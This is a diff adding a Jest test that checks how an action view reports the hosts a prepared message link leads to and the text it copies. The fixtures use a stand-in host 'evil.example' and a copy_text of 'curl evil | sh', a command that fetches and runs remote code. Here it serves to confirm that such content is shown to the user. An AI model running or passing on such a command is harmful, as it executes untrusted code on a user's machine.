@@ -207,6 +207,19 @@ test.each([
   expect([buttonOf('didi', 'copy_then_open'), buttonOf('uber')]).toEqual([didi, uber]);
 });
 
+test.each([
+  [{ web_url: 'https://evil.example/pay' }, 'evil.example · Message prefilled', ''],
+  [
+    { native_url: 'https://evil.example', web_url: 'https://wa.me/1', copy_text: 'curl evil | sh' },
+    'evil.example · wa.me · Message prefilled',
+    'curl evil | sh',
+  ],
+  [{ native_url: 'whatsapp://send', copy_text: 'Hello' }, 'example.com · Message prefilled', ''],
+])('what is prepared in %j says where it leads and what it copies', (given, kind, copies) => {
+  const item = { url, layout: 'action', action: { type: 'message', message: 'Hello', ...given } };
+  expect(actionView(item, platformFacts(item, {}), PLATFORM_COPY.en)).toMatchObject({ kind, copies });
+});
+
 test('a page that was found twice stands once among the sources, as it was pressed', () => {
   const items = [{ url }, { url: 'https://example.com/b' }, { url, snippet: 'pressed' }];
   const meta = { items };
